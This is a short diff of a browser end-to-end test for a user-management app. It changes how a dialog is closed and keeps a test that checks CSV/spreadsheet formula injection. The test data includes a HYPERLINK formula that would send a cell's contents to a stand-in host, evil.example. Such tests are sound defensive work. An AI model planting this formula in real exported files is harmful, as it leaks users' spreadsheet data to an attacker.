@@ -105,8 +105,8 @@ await check('a file of 501 rows is refused before anything is sent', async () =>
 });
 
 await check('a name that starts a formula is exported as text and comes back whole through the import', async () => {
-  await page.keyboard.press('Escape');
-  await page.getByTestId('import-problem').waitFor({ state: 'detached' });
+  await page.locator('.ant-modal:visible').getByRole('button', { name: /^关\s*闭$/ }).click();
+  await page.getByTestId('import-problem').waitFor({ state: 'hidden' });
   const evil = '=HYPERLINK("http://evil.example/?"&A2,"点我")';
   await api('/api/user/create', { account: 'fx_one', password: 'secret1', name: evil, mobile: '+86 138', job: '@admin' });
   await search('fx_');
